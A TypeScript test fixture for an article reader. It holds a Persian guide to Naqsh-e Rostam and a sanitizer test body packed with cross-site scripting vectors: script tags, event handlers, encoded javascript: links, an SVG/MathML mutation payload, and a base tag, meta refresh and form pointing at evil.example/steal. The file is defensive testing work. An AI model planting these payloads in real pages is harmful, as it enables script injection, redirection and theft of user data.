/**
 * Two bodies written by hand. The guide to Naqsh-e Rostam is the reader's fixture: seven titled
 * headings and one heading that is only a picture, exactly nine paragraphs (so the middle ad
 * follows the fifth), the lead picture again in the body, captions empty and full, and links of
 * every kind. The security test carries the classic script-injection vectors; none may run.
 */

export const fixtureFacts = { headings: 7, paragraphs: 9, id: 146 } as const;

/**
 * Builds the address of a picture from its bare key, such as post-146-full, which becomes
 * %SITE%/media/img/post-146-full.svg. The %SITE% mark is left in the text, so whoever serves the
 * body has to put the site's address in its place. The key goes in unescaped and the ending is
 * fixed to .svg, so pass a plain file name. The links to larger .png pictures are written out by
 * hand for that reason.
 */
const img = (key: string) => `%SITE%/media/img/${key}.svg`;

/**
 * The counts in fixtureFacts are typed by hand, so adding or removing a heading or paragraph here
 * means changing them too. The seven titled headings are four of level two and three of level
 * three; the picture heading has an empty alt and no text, so it is not among them. The quote, the
 * list items, the table cells and the captions hold bare text without a paragraph element, which
 * keeps the paragraph count at nine. The fifth paragraph is the one that ends with the link to the
 * larger .png picture.
 */
export function fixtureArticleBody(): string {
  // One array element is one top-level block, and the join puts a line break between blocks, so a
  // parser also meets whitespace text between them. The second figure's caption holds only spaces,
  // which tests trimming and not just an empty string. The third picture's caption sits in plain
  // div elements instead of a figure, and its address carries a query after .svg, so code that
  // compares picture addresses or looks for captions meets both shapes.
  return [
    '<p>نقش رستم در شش کیلومتری شمال تخت جمشید، جایی است که چهار شاه هخامنشی در دل کوه آرمیده‌اند و شاهان ساسانی پیروزی‌های خود را زیر پای آنان بر سنگ کنده‌اند.</p>',
    `<figure class="wp-caption"><img src="${img('post-146-full')}" alt="نمای کلی نقش رستم" width="1600" height="1000"><figcaption class="wp-caption-text">نمای کلی کوه حسین و آرامگاه‌های هخامنشی</figcaption></figure>`,
    '<h2>آرامگاه‌های هخامنشی</h2>',
    '<p>آرامگاه‌ها به شکل صلیب در صخره کنده شده‌اند. در بخش میانی هر یک، نمای کاخی با چهار ستون تراشیده شده و در بالای آن، شاه در برابر آتشدان ایستاده است؛ تختی که نمایندگان ملت‌های شاهنشاهی بر دوش گرفته‌اند.</p>',
    '<h3>آرامگاه داریوش بزرگ</h3>',
    `<p>آرامگاه داریوش تنها آرامگاهی است که کتیبه‌اش صاحب آن را بی‌گمان معرفی می‌کند. متن کامل این کتیبه را در <a href="%SITE%/darius-bisotun/">نوشتهٔ داریوش و کتیبهٔ بیستون</a> و در <a href="%SITE%/media/docs/naqsh-e-rostam-report.pdf">گزارش کامل کاوش (PDF)</a> بخوانید.</p>`,
    `<h2><img src="${img('naqsh-e-rostam-1')}" alt=""></h2>`,
    `<figure><a href="%SITE%/media/img/naqsh-e-rostam-2.png"><img src="${img('naqsh-e-rostam-2')}" alt="نقش پیروزی شاپور"></a><figcaption>   </figcaption></figure>`,
    '<h2>نقش‌برجسته‌های ساسانی</h2>',
    '<p>هشت نقش‌برجستهٔ ساسانی در پای آرامگاه‌ها دیده می‌شود، از تاج‌ستانی اردشیر بابکان از اهورامزدا تا پیروزی شاپور یکم بر والرین و نبرد سواره‌ای که بسیاری آن را به بهرام دوم نسبت می‌دهند.</p>',
    '<blockquote>شاپور بر اسب نشسته است و والرین، امپراتور روم، در برابرش زانو زده؛ این صحنه به زبان سنگ می‌گوید که روم شکست خورده است.</blockquote>',
    '<h3>تاج‌ستانی اردشیر</h3>',
    `<p>در این نقش، اردشیر و اهورامزدا هر دو سوار بر اسب‌اند و اسب‌ها اهریمن و اردوان، واپسین شاه اشکانی، را زیر سم دارند. تصویر بزرگ‌تر را با <a href="%SITE%/media/img/naqsh-e-rostam-3.png">زدن روی این پیوند</a> ببینید.</p>`,
    `<div class="wp-caption aligncenter"><img src="${img('naqsh-e-rostam-3')}?v=2&amp;size=large" alt="تاج‌ستانی اردشیر" width="900" height="560"><div class="wp-caption-text">تاج‌ستانی اردشیر بابکان از اهورامزدا</div></div>`,
    '<h2>کعبهٔ زرتشت</h2>',
    '<p>روبه‌روی آرامگاه‌ها برجی سنگی ایستاده که کعبهٔ زرتشت نام گرفته است. کاربرد آن هنوز روشن نیست؛ برخی آن را آتشدان، برخی گنجینهٔ اسناد و برخی آرامگاه می‌دانند.</p>',
    '<h3>کتیبه‌های شاپور و کرتیر</h3>',
    `<p>بر سه دیوار کعبهٔ زرتشت، کتیبهٔ بلند شاپور یکم به سه زبان پارسی میانه، پارتی و یونانی کنده شده است. گزارش تصویری <a href="%SITE%/photo-report/naqsh-e-rostam-at-dawn/">نقش رستم در سپیده‌دم</a> و <a href="%SITE%/video/naqsh-e-rostam-aerial/">ویدیوی هوایی محوطه</a> را از دست ندهید. نسخهٔ صوتی این راهنما را هم می‌توانید <a href="%SITE%/media/audio/naqsh-e-rostam-guide.wav">بشنوید</a>.</p>`,
    '<h2>راهنمای بازدید</h2>',
    '<table><thead><tr><th>بازه</th><th>ساعت بازدید</th></tr></thead><tbody><tr><td>فروردین تا شهریور</td><td>۸ تا ۱۹</td></tr><tr><td>مهر تا اسفند</td><td>۸ تا ۱۷</td></tr></tbody></table>',
    '<ul><li>بازدید را با دیدن پاسارگاد و تخت جمشید در یک روز ترکیب کنید.</li><li>بهترین نور برای عکاسی از نقش‌ها، آفتاب صبح است.</li><li>کفش مناسب بپوشید؛ زمین پای کوه ناهموار است.</li></ul>',
    `<p>برای اطلاعات بیشتر به <a href="https://whc.unesco.org/en/statesparties/ir">صفحهٔ ایران در وبگاه میراث جهانی یونسکو</a> سر بزنید یا با <a href="mailto:info@ostrelan.example">تحریریهٔ مجله</a> مکاتبه کنید. نسخهٔ قدیمی اپ مجله (<a href="%SITE%/media/docs/ostrelan-old.apk">فایل نصب</a>) دیگر پشتیبانی نمی‌شود.</p>`,
    '<p>نقش رستم تنها یک محوطه نیست؛ کتابی سنگی است که هزار سال تاریخ ایران را از هخامنشیان تا ساسانیان در خود دارد.</p>',
  ].join('\n');
}

/**
 * Gives a body whose headings group the cases by kind: scripts, event attributes, links, frames,
 * SVG and MathML, styles, forms, and media. The link cases all aim at the scheme check. A browser
 * ignores letter case and leading spaces in a scheme, and &#106; is the letter j, so a check has
 * to work on the decoded, trimmed, lower-case address. The last link has an ordinary address but
 * carries a target, an id and a name, which could clash with those of the page around it.
 */
export function hostileArticleBody(): string {
  // The order of the elements matters, because one iframe tag has no closing bracket and the
  // parser reads on into the next element. Two headings near the end test text, not scripts. The
  // first holds escaped brackets that must stay visible as text, so decoding twice would turn them
  // into a tag. The second holds &#1114112;, one above the highest code point 1114111, and a lone
  // surrogate; String.fromCodePoint throws a RangeError on the first of these.
  return [
    '<p>این نوشته برای آزمودن پالایش محتوا ساخته شده است. هیچ‌کدام از ترفندهای زیر نباید اجرا شوند؛ خواننده تنها باید همین متن‌ها را ببیند.</p>',
    '<h2>اسکریپت</h2>',
    "<script>alert('script')</script>",
    '<p>پس از اسکریپت<script src="%SITE%/media/docs/evil.js"></script> متن ادامه دارد.</p>',
    "<SCRIPT>document.title='hacked'</SCRIPT>",
    '<h2>رویدادها</h2>',
    `<img src="%SITE%/media/img/missing-photo.svg" onerror="alert('onerror')" alt="تصویر شکسته">`,
    `<p onclick="alert('onclick')" onmouseover="alert('onmouseover')">بند با رویداد کلیک</p>`,
    `<details open ontoggle="alert('ontoggle')"><summary>جزئیات</summary>متن جزئیات</details>`,
    '<h2>پیوندها</h2>',
    `<p><a href="javascript:alert('javascript')">پیوند جاوااسکریپتی</a> · <a href="JaVaScRiPt:alert('mixed')">با حروف درهم</a> · <a href="&#106;avascript:alert('entity')">با نویسهٔ رمزشده</a> · <a href=" javascript:alert('space')">با فاصله</a> · <a href="vbscript:msgbox('vb')">vbscript</a> · <a href="data:text/html,&lt;script&gt;alert('data')&lt;/script&gt;">data</a> · <a href="%SITE%/persepolis-elamite-tablet/" target="_top" id="app" name="root">پیوند سالم با هدف و شناسه</a></p>`,
    '<h2>قاب‌ها</h2>',
    `<iframe srcdoc="&lt;script&gt;parent.alert('srcdoc')&lt;/script&gt;"></iframe>`,
    `<iframe src="javascript:alert('iframe')"></iframe>`,
    `<iframe src="https://evil.example/frame"`,
    '<h2>SVG و MathML</h2>',
    `<svg onload="alert('svg')"><circle r="10"></circle></svg>`,
    `<svg><script>alert('svg script')</script><a xlink:href="javascript:alert('xlink')"><text x="0" y="15">x</text></a></svg>`,
    `<math><mtext><table><mglyph><style><img src=x onerror=alert('mxss')></style></mglyph></table></mtext></math>`,
    '<h2>سبک و پایه</h2>',
    '<style>body{display:none}*{color:red !important}</style>',
    '<base href="https://evil.example/">',
    '<link rel="stylesheet" href="https://evil.example/x.css">',
    '<p style="position:fixed;inset:0;z-index:9999;background:red">بند با سبک درون‌خطی</p>',
    '<p class="app-root shell-overlay">بند با کلاس‌های ناآشنا</p>',
    '<h2>فرم‌ها</h2>',
    `<form action="https://evil.example/steal" method="post"><input name="phone" value="09120000000"><button formaction="javascript:alert('formaction')">ارسال</button></form>`,
    '<h2>بازآوری، شیء و رسانه</h2>',
    '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
    `<object data="javascript:alert('object')"></object>`,
    `<embed src="javascript:alert('embed')">`,
    `<video src="x" onerror="alert('video')"></video><audio src="x" onerror="alert('audio')"></audio>`,
    `<img src="%SITE%/media/img/persepolis-1.svg" srcset="javascript:alert('srcset') 1x" alt="تصویر با srcset">`,
    `<noscript><p title="</noscript><img src=x onerror=alert('noscript')>"></p></noscript>`,
    `<template><img src=x onerror=alert('template')></template>`,
    '<h3>عنوان با &lt;b&gt;برچسب&lt;/b&gt; نوشته‌شده</h3>',
    '<h3>نویسهٔ نادرست &#1114112; و &#xD800; در عنوان</h3>',
    '<p>پایان آزمون: اگر این بند را می‌بینید و هیچ پنجره‌ای باز نشد، پالایش درست کار می‌کند.</p>',
  ].join('\n');
}
